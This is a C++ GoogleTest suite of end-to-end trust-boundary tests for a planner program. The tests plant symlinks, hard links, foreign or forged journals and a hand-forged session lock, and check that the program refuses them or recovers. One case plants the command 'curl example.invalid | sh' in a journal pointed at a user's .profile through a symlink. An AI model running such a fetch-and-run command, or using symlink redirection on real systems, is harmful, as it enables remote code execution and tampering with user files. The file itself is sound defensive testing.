// The folder is a trust boundary: what others put in it (a colleague on a
// shared folder, a sync tool, a backup put back, a copy of another folder)
// can never make the planner write outside it, give this folder's files
// another folder's figures, or let two sessions work on one case. Each case
// runs the real programs in a temporary folder and says what must hold.
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>
#include <unistd.h>

#include <climits>
#include <filesystem>
#include <functional>
#include <map>
#include <string>
#include <vector>

#include "module/data_codec.h"
#include "platform/program.h"
#include "storage/control_record.h"
#include "storage/journal_codec.h"
#include "storage/record_file.h"
#include "support/expected_texts.h"
#include "support/live_process.h"
#include "support/planner_files.h"
#include "support/process.h"
#include "support/runs.h"
#include "support/text.h"
#include "support/windows_build.h"

namespace voldrin::test {
namespace {

using Entries = std::map<std::string, std::string>;

const std::string kAccessError = "Path/File access error";

// At the module screen: I(2) raised to 300,000 and saved with option 5, then
// the shell left with its option 5.
const std::vector<std::string> kEditSaveAndLeave = {"2", "I2", "300000", "2", "5", "5"};
// At the module screen: the figures looked at, the module left without saving.
const std::vector<std::string> kLookAndLeave = {"3", "5"};

// Every entry of the folder: a file's bytes, "-> target" for a symlink.
Entries entries_of(const TempDir& dir) {
    Entries all;
    for (const auto& [name, bytes] : directory_files(dir)) all[name] = bytes;
    for (const char* name :
         {"OPNS.CTR", "VOLDRIN.JNL", "LIFA.DAT", "LIFB.DAT", "LIFC.DAT", "LIFD.DAT", "LIFE.DAT",
          "LIFF.DAT", "LIFG.DAT", "LIFH.DAT", "LIFI.DAT", "LIFJ.DAT"}) {
        char target[PATH_MAX];
        ssize_t n = ::readlink(dir.file(name).c_str(), target, sizeof target);
        if (n >= 0) all[name] = "-> " + std::string(target, static_cast<size_t>(n));
    }
    return all;
}

// The file replaced by a symlink to `target`.
void plant_symlink(const TempDir& dir, const std::string& name, const std::string& target) {
    ::unlink(dir.file(name).c_str());
    ASSERT_EQ(::symlink(target.c_str(), dir.file(name).c_str()), 0);
}

// A journal as a crashed session of the planner leaves it: one committed
// block giving each file its record.
std::string crashed_journal(const std::vector<LoggedFile>& files) {
    return encode_journal_header(7) + encode_journal_blocks({{false, files}}, 7, 1);
}

// A program run from a folder reached through a symlink to it.
std::string through_link(const TempDir& bin, const std::string& link, const std::string& program) {
    bin.write("through-link", "#!/bin/sh\ncd '" + link + "' && exec '" + program + "'\n");
    ::chmod(bin.file("through-link").c_str(), 0755);
    return bin.file("through-link");
}

struct Case {
    std::string name;
    // Lays out the folder (the saved case is there) and what is outside it.
    std::function<void(const TempDir& dir, const TempDir& outside)> plant;
    std::vector<std::string> answers;
    int exit_status;
    std::string shown;  // a text the run must show
    // The folder's files are as the user left them (else `check` says what).
    bool folder_unchanged;
    std::function<void(const TempDir& dir, const TempDir& outside)> check = nullptr;
};

// The cases of links and second names, run with the module program given
// (the native one, or a script that runs the Windows one under Wine).
void nothing_sends_the_planner_elsewhere(const std::string& module) {
    const Case cases[] = {
        {"a data file a symlink to a file outside, no journal: the start refuses it",
         [](const TempDir& dir, const TempDir& outside) {
             outside.write("victim", dir.read("LIFB.DAT"));
             plant_symlink(dir, "LIFB.DAT", outside.file("victim"));
         },
         kEditSaveAndLeave, kExitFatalError, kAccessError, true},
        {"OPNS.CTR a symlink to a file outside",
         [](const TempDir& dir, const TempDir& outside) {
             outside.write("victim", dir.read(kControlFileName));
             plant_symlink(dir, kControlFileName, outside.file("victim"));
         },
         kLookAndLeave, kExitFatalError, kAccessError, true},
        {"VOLDRIN.JNL a symlink to a file outside",
         [](const TempDir& dir, const TempDir& outside) {
             outside.write("victim", "precious");
             plant_symlink(dir, kJournalFileName, outside.file("victim"));
         },
         kEditSaveAndLeave, kExitFatalError, kAccessError, true},
        {"a member of the group plants a journal that gives LIFE.DAT a command, and LIFE.DAT "
         "a symlink to the user's profile",
         [](const TempDir& dir, const TempDir& outside) {
             outside.write(".profile", "PATH=$HOME/bin:$PATH\n");
             std::string command = "curl example.invalid | sh #";
             command.resize(kDataRecordLengths[4], ' ');
             dir.write(kJournalFileName, crashed_journal({{"LIFE.DAT", command, std::nullopt}}));
             plant_symlink(dir, "LIFE.DAT", outside.file(".profile"));
         },
         kLookAndLeave, kExitFatalError, kAccessError, true},
        {"OPNS.CTR a hard link to LIFA.DAT: a session that only looks",
         [](const TempDir& dir, const TempDir&) {
             ::unlink(dir.file(kControlFileName).c_str());
             ASSERT_EQ(::link(dir.file("LIFA.DAT").c_str(), dir.file(kControlFileName).c_str()), 0);
         },
         kLookAndLeave, kExitFatalError, kAccessError, true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        TempDir dir, outside;
        lay_out_saved_case(dir);
        c.plant(dir, outside);
        const Entries before = entries_of(dir);
        const Entries outside_before = entries_of(outside);
        RunOptions options;
        options.input = script(c.answers);
        RunResult r = run_in(dir, module, options);
        EXPECT_EQ(r.exit_status, c.exit_status) << r.output;
        EXPECT_TRUE(contains(r.output, c.shown)) << r.output;
        // Nothing written outside the folder.
        EXPECT_EQ(entries_of(outside), outside_before);
        if (c.folder_unchanged) {
            EXPECT_EQ(entries_of(dir), before);
        }
        if (c.check) c.check(dir, outside);
    }
}

TEST(TrustBoundaryEndToEnd, NothingInTheFolderSendsThePlannerElsewhere) {
    nothing_sends_the_planner_elsewhere(kModule);
}

// The same with the Windows programs under Wine, which follows a POSIX
// symlink as Windows follows its own links.
TEST(TrustBoundaryEndToEnd, WindowsNothingInTheFolderSendsThePlannerElsewhere) {
    const WindowsBuild build = windows_build();
    REQUIRE_WINDOWS_BUILD(build);
    TempDir bin;
    nothing_sends_the_planner_elsewhere(windows_module_runner(bin, build));
}

// A folder reached through a symlinked directory is the folder itself: the
// save is made there and the next start shows it.
TEST(TrustBoundaryEndToEnd, FolderReachedThroughASymlinkedDirectoryWorks) {
    TempDir dir, links, bin;
    lay_out_saved_case(dir);
    const std::string link = links.file("planner");
    ASSERT_EQ(::symlink(dir.path().c_str(), link.c_str()), 0);
    RunOptions options;
    options.input = script(kEditSaveAndLeave);
    RunResult r = run_in(links, through_link(bin, link, kModule), options);
    EXPECT_EQ(r.exit_status, kExitNormal) << r.output;
    write_control(dir, kSavedCaseControl);
    options.input = script(kLookAndLeave);
    RunResult next = run_in(links, through_link(bin, link, kModule), options);
    EXPECT_EQ(next.exit_status, kExitNormal) << next.output;
    EXPECT_TRUE(contains(next.output, kEditedTotal)) << next.output;
}

// The saved figures I(2) raised to `figure` and saved; the session then ends
// cleanly at the shell's menu, or is killed there (its journal still live).
void save(const TempDir& dir, const std::string& figure, bool killed) {
    write_control(dir, kSavedCaseControl);
    if (!killed) {
        RunOptions options;
        options.input = script({"2", "I2", figure, "2", "5", "5"});
        EXPECT_EQ(run_in(dir, kModule, options).exit_status, kExitNormal);
        return;
    }
    LiveProcess run(dir, kModule);
    run.send(script({"2", "I2", figure, "2", "5"}));
    ASSERT_TRUE(run.wait_for(kMainMenuPrompt)) << run.output();
    run.signal(SIGKILL);
    run.finish();
    ASSERT_FALSE(decode_journal(dir.read(kJournalFileName)).live.empty());
}

Entries data_files_of(const TempDir& dir) {
    Entries files;
    for (const std::string& name : data_files()) files[name] = dir.read(name);
    return files;
}

void put_data_files(const TempDir& dir, const Entries& files) {
    for (const auto& [name, bytes] : files) dir.write(name, bytes);
}

// The journals a start set aside, by name.
Entries set_aside_journals(const TempDir& dir) {
    Entries aside;
    for (const auto& [name, bytes] : directory_files(dir)) {
        if (name.rfind(std::string(kJournalFileName) + ".not-applied-", 0) == 0)
            aside[name] = bytes;
    }
    return aside;
}

// The module started and left at once (its start recovers what there is to
// recover), then started as the shell starts it and its screen looked at.
RunResult start_and_look(const TempDir& dir, const std::string& program = kModule) {
    run_in(dir, program, RunOptions{});
    write_control(dir, kSavedCaseControl);
    RunOptions options;
    options.input = script(kLookAndLeave);
    return run_in(dir, program, options);
}

// A redo applies only over the files it was written against; a journal that
// does not apply is set aside, never deleted; a start made by hand as if
// handed over recovers; a journal of a version this build does not know is
// left as it is.
TEST(TrustBoundaryEndToEnd, JournalAppliesOnlyOverTheFilesItWasWrittenAgainst) {
    struct JournalCase {
        std::string name;
        // Lays out the folder; the data files the start must leave, and
        // whether it sets the journal aside.
        std::function<void(const TempDir& dir, Entries& expected, std::string& journal)> act;
        bool set_aside;
        std::string total;  // the module screen's total afterwards
    };
    const JournalCase cases[] = {
        {"another folder's journal, its session killed after a save, copied into a folder "
         "that ended cleanly",
         [](const TempDir& dir, Entries& expected, std::string& journal) {
             lay_out_saved_case(dir);
             save(dir, "125000", false);
             expected = data_files_of(dir);
             TempDir other;
             lay_out_saved_case(other);
             save(other, "300000", true);
             journal = other.read(kJournalFileName);
             dir.write(kJournalFileName, journal);
         },
         true, ""},
        {"after a crash the files put back from a copy older than the session's start",
         [](const TempDir& dir, Entries& expected, std::string& journal) {
             lay_out_saved_case(dir);
             expected = data_files_of(dir);
             save(dir, "125000", false);
             save(dir, "300000", true);
             journal = dir.read(kJournalFileName);
             put_data_files(dir, expected);
         },
         true, kSavedTotal},
        {"after a crash the whole folder copied: it recovers in its new place",
         [](const TempDir& dir, Entries& expected, std::string&) {
             TempDir crashed;
             lay_out_saved_case(crashed);
             save(crashed, "300000", true);
             for (const auto& [name, bytes] : directory_files(crashed)) dir.write(name, bytes);
             expected = data_files_of(crashed);
         },
         false, kEditedTotal},
    };
    for (const JournalCase& c : cases) {
        SCOPED_TRACE(c.name);
        TempDir dir;
        Entries expected;
        std::string journal;
        c.act(dir, expected, journal);
        RunResult r = start_and_look(dir);
        EXPECT_EQ(r.exit_status, kExitNormal) << r.output;
        if (!c.total.empty()) {
            EXPECT_TRUE(contains(r.output, c.total)) << r.output;
        }
        // The folder's files as the user left them, or as the save made them.
        EXPECT_EQ(data_files_of(dir), expected);
        const Entries aside = set_aside_journals(dir);
        if (c.set_aside) {
            // The set-aside journal present, byte for byte.
            ASSERT_EQ(aside.size(), 1u);
            EXPECT_EQ(aside.begin()->second, journal);
        } else {
            EXPECT_TRUE(aside.empty());
        }
    }
}

// A start made by hand as if the session had been handed over to it (the
// lock's descriptor named in the environment), after a crash part-way
// through a save: it recovers as any start does, and shows the whole new set.
TEST(TrustBoundaryEndToEnd, HandOverMadeByHandRecoversAsAnyStart) {
    for (const std::string& value : {std::string("3,-,12345"), std::string("3,4,12345")}) {
        SCOPED_TRACE(value);
        TempDir dir, bin;
        lay_out_saved_case(dir);
        const Entries old_set = data_files_of(dir);
        save(dir, "300000", true);
        // The first files the save writes are on the disk, the rest not yet.
        for (const char* name : {"LIFA.DAT", "LIFB.DAT", "LIFC.DAT"}) {
            dir.write(name, old_set.at(name));
        }
        bin.write("forged", "#!/bin/sh\nexec 3<>OPNS.CTR 4<.\nVOLDRIN_SESSION_LOCK='" + value +
                                "' exec '" + kModule + "'\n");
        ::chmod(bin.file("forged").c_str(), 0755);
        write_control(dir, kSavedCaseControl);
        RunOptions options;
        options.input = script(kLookAndLeave);
        RunResult r = run_in(dir, bin.file("forged"), options);
        EXPECT_EQ(r.exit_status, kExitNormal) << r.output;
        EXPECT_TRUE(contains(r.output, kEditedTotal)) << r.output;
    }
}

TEST(TrustBoundaryEndToEnd, JournalOfAnUnknownVersionIsLeftAndTheStartRefused) {
    TempDir dir;
    lay_out_saved_case(dir);
    std::string later = encode_journal_header(5) + std::string(200, 'x');
    later[7] = '9';  // "VOLJNL09": a later build's
    dir.write(kJournalFileName, later);
    const Entries before = entries_of(dir);
    RunOptions options;
    options.input = script(kLookAndLeave);
    RunResult r = run_in(dir, kModule, options);
    EXPECT_EQ(r.exit_status, kExitFatalError) << r.output;
    EXPECT_TRUE(contains(r.output, kAccessError)) << r.output;
    EXPECT_EQ(entries_of(dir), before);
}

// While a session waits at the module screen, OPNS.CTR is replaced by a
// copy (as rsync, editors and sync clients do) or deleted, by the same user
// or by another member of a shared folder: a second session is still
// refused, and the first one saves.
TEST(TrustBoundaryEndToEnd, OneSessionAtATimeWhateverHappensToTheControlFilesName) {
    const bool two_users = ::geteuid() == 0 && ::access("/usr/bin/setpriv", X_OK) == 0;
    struct LockCase {
        std::string name;
        std::string change;  // a shell command run in the folder
        bool as_other_user;
    };
    const LockCase cases[] = {
        {"replaced by a copy", "cp OPNS.CTR x && mv x OPNS.CTR", false},
        {"renamed", "mv OPNS.CTR OPNS.OLD", false},
        {"deleted", "rm OPNS.CTR", false},
        {"replaced by a copy by another member", "cp OPNS.CTR x && mv x OPNS.CTR", true},
    };
    for (const LockCase& c : cases) {
        SCOPED_TRACE(c.name);
        if (c.as_other_user && !two_users) continue;
        TempDir dir, bin;
        lay_out_saved_case(dir);
        ::chmod(dir.path().c_str(), 0777);
        ::chmod(bin.path().c_str(), 0755);
        for (const auto& [name, bytes] : directory_files(dir))
            ::chmod(dir.file(name).c_str(), 0666);
        const std::string as =
            c.as_other_user ? "setpriv --reuid=65534 --regid=65534 --clear-groups " : "";
        bin.write("second", "#!/bin/sh\n" + as + "sh -c '" + c.change + "' && exec " + as + "'" +
                                kModule + "'\n");
        ::chmod(bin.file("second").c_str(), 0755);
        LiveProcess first(dir, kModule);
        ASSERT_TRUE(first.wait_for(kSavedTotal)) << first.output();
        RunOptions options;
        options.input = script(kLookAndLeave);
        RunResult second = run_in(dir, bin.file("second"), options);
        // One session at a time: the second is refused by the lock.
        EXPECT_EQ(second.exit_status, kExitFatalError) << second.output;
        EXPECT_TRUE(
            contains(second.output, kAccessError + " in module VOLDRINM at address 2B00:0020"))
            << second.output;
        first.send(script({"2", "I2", "300000", "2", "5", "5"}));
        RunResult r = first.finish();
        EXPECT_EQ(r.exit_status, kExitNormal) << r.output;
        write_control(dir, kSavedCaseControl);
        options.input = script(kLookAndLeave);
        RunResult next = run_in(dir, kModule, options);
        EXPECT_TRUE(contains(next.output, kEditedTotal)) << next.output;
    }
}

// The lengths a journal's records are checked against are the layouts'.
TEST(TrustBoundary, JournalRecordLengthsAreTheLayouts) {
    for (module::DataFile file : module::kDataFiles) {
        const size_t i = static_cast<size_t>(file);
        EXPECT_EQ(kDataRecordLengths[i], module::record_length(file));
        EXPECT_EQ(kDataRecordLengths[i + 5], module::record_length(file));
    }
}

}  // namespace
}  // namespace voldrin::test
